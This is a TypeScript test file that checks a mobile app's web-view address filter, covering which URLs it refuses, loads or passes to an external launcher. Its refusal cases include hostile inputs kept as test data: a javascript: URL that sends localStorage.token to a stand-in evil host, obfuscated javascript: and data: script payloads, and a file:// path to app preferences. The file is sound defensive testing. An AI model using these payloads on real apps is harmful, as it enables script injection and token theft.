import fc from 'fast-check';
import { describe, expect, it } from 'vitest';
import { isLaunchableAddress, webAddressDecision } from './web_address';

const OWN = 'http://127.0.0.1:4173';

describe('web view addresses', () => {
  it.each([
    ['javascript:fetch("https://evil.example.net/?t="+localStorage.token)'],
    ['JavaScript:alert(1)'],
    ['  javascript:alert(1)'],
    ['\u0000javascript:alert(1)'],
    ['java\tscript:alert(1)'],
    ['java\nscript:alert(1)'],
    ['vbscript:msgbox(1)'],
    ['data:text/html,<script>alert(1)</script>'],
    ['DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
    ['blob:https://localhost/6f1c0e3a-2b1d-4d44-9b8e-0f1d2c3b4a59'],
    ['file:///data/data/com.tessoria.quorvel/shared_prefs/prefs.xml'],
    ['filesystem:https://localhost/temporary/x'],
    ['about:blank'],
    ['https://user:pass@esign.example.net/auth'],
    ['https://user@esign.example.net/auth'],
    ['//evil.example.net/page'],
    ['/esign/realname?user=1'],
    ['esign/realname'],
    ['?user=1'],
    [''],
    ['   '],
    ['https://'],
    ['https://exa mple.net/'],
    ['http://[::1'],
  ])('refuses %j: not loaded, not launched', (url) => {
    expect(webAddressDecision(url, { ownOrigin: OWN })).toEqual({ action: 'refuse' });
    expect(isLaunchableAddress(url)).toBe(false);
  });

  it.each([null, undefined, 42, { href: 'https://esign.example.net/' }])('refuses the non-text %j', (url) => {
    expect(webAddressDecision(url, { ownOrigin: OWN })).toEqual({ action: 'refuse' });
  });

  it.each([
    ['https://esign.example.net/auth/h5/result?status=true', 'https://esign.example.net/auth/h5/result?status=true'],
    ['HTTPS://Esign.Example.NET/a b', 'https://esign.example.net/a%20b'],
    ['https://esign.example.net:8443/x#top', 'https://esign.example.net:8443/x#top'],
    [`${OWN}/esign/realname?user=1`, `${OWN}/esign/realname?user=1`],
  ])('loads %j as %j', (url, loaded) => {
    expect(webAddressDecision(url, { ownOrigin: OWN })).toEqual({ action: 'load', url: loaded });
  });

  it.each([
    ['alipays://platformapi/startapp?appId=20000067', 'alipays://platformapi/startapp?appId=20000067'],
    ['alipayquorvel://esign?status=true', 'alipayquorvel://esign?status=true'],
    ['tel:028-88886666', 'tel:028-88886666'],
    ['http://esign.example.net/page', 'http://esign.example.net/page'],
    ['weixin://dl/business/?t=abc', 'weixin://dl/business/?t=abc'],
  ])('hands the other scheme %j to the URL launcher', (url, launched) => {
    expect(webAddressDecision(url, { ownOrigin: OWN })).toEqual({ action: 'launch', url: launched });
  });

  it("loads the app's own origin only when it is named (the test build), otherwise launches it", () => {
    expect(webAddressDecision(`${OWN}/x`, { ownOrigin: null })).toEqual({ action: 'launch', url: `${OWN}/x` });
    expect(webAddressDecision('http://127.0.0.1:9999/x', { ownOrigin: OWN }).action).toBe('launch');
  });
});

describe('web view addresses, over arbitrary text', () => {
  /** Text that is any string, a web address, or a refused scheme dressed up with blanks, case and controls. */
  const hostile = fc.oneof(
    fc.string(),
    fc.webUrl({ withQueryParameters: true, withFragments: true }),
    fc
      .tuple(
        fc.constantFrom('', ' ', '\t', '\n', '\u0000', '\u001f'),
        fc.constantFrom('javascript:', 'JAVASCRIPT:', 'java\tscript:', 'data:', 'blob:', 'file:', 'about:'),
        fc.string(),
      )
      .map(([lead, scheme, rest]) => lead + scheme + rest),
    fc.tuple(fc.string(), fc.string(), fc.domain()).map(([u, p, h]) => `https://${u}:${p}@${h}/`),
  );

  it('loads nothing but an https address without credentials, or the named own origin', () => {
    fc.assert(
      fc.property(hostile, (text) => {
        const decision = webAddressDecision(text, { ownOrigin: OWN });
        if (decision.action !== 'load') return;
        const u = new URL(decision.url);
        expect(u.protocol === 'https:' || u.origin === OWN).toBe(true);
        expect(u.hostname).not.toBe('');
        expect(u.username + u.password).toBe('');
        // What is loaded is the parsed address itself, not a text that parses differently.
        expect(new URL(decision.url).href).toBe(decision.url);
      }),
      { numRuns: 2000 },
    );
  });

  it('never loads or launches a refused scheme, however it is written', () => {
    const refusedScheme = /^(javascript|vbscript|data|blob|file|filesystem|about):$/;
    fc.assert(
      fc.property(hostile, (text) => {
        const decision = webAddressDecision(text, { ownOrigin: OWN });
        if (decision.action === 'refuse') return;
        expect(new URL(decision.url).protocol).not.toMatch(refusedScheme);
      }),
      { numRuns: 2000 },
    );
  });
});
